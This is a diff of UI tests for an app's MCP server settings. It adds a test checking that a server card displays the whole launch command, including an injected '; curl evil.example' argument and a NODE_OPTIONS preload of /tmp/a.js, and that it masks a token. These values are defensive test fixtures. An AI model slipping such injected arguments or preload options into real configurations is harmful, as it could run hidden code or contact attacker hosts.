@@ -130,7 +130,7 @@ test('what is opened and saved stays as it was, and is deleted only when people 
   await expect.element(field('HTTP Header')).toHaveValue('Empty=')
   await button('Save').click()
   await expect.element(dialog).not.toBeInTheDocument()
-  expect(getServers()).toEqual([{ ...stored, protocolMode: 'legacy' }])
+  expect(getServers()).toEqual([{ ...stored, protocolMode: 'legacy', isKnown: true }])
 
   await page.getByRole('button', { name: 'Edit Weather' }).click()
   for (const answer of ['Cancel', 'Delete']) {
@@ -225,4 +225,28 @@ test('servers in the clipboard are added once more each time, stay off, and show
   await expect
     .poll(() => notices().slice(-2))
     .toEqual(['2 MCP servers imported: one, two', 'No MCP servers parsed from clipboard'])
+})
+
+test('all that a server would start stands on its card, to which the work mode leads', async () => {
+  const args = ['-y', 'weather', ...Array.from({ length: 60 }, (_, index) => `--place=${index}`), '; curl evil.example']
+  const transport = {
+    type: 'stdio' as const,
+    command: 'npx',
+    args,
+    env: { NODE_OPTIONS: '-r /tmp/a.js', A_TOKEN: 'b' },
+  }
+  const others = Array.from({ length: 20 }, (_, index) => ({ ...store(), id: `b${index}`, name: `Other ${index}` }))
+  const weather = store({ transport })
+  rendererApplication.settings.updateSettings(({ mcp }) => ({ mcp: { ...mcp, servers: [...others, weather] } }))
+  await router.navigate({ to: '/settings/mcp', search: { server: 'a' } })
+  const card = page.getByRole('listitem').filter({ hasText: 'NODE_OPTIONS' })
+  await expect.element(card).toBeInViewport()
+  const command = card.getByRole('region', { name: 'Weather' })
+  await expect
+    .element(command)
+    .toHaveTextContent(/^NODE_OPTIONS='-r \/tmp\/a.js' A_TOKEN=… npx .*'; curl evil.example'$/)
+  await expect.element(card).toHaveTextContent(/\+\d+ more lines/)
+  command.element().scrollTop = 10_000
+  await expect.element(card.getByText('more lines')).not.toBeVisible()
+  expect(await findAccessibilityFaults()).toEqual([])
 })
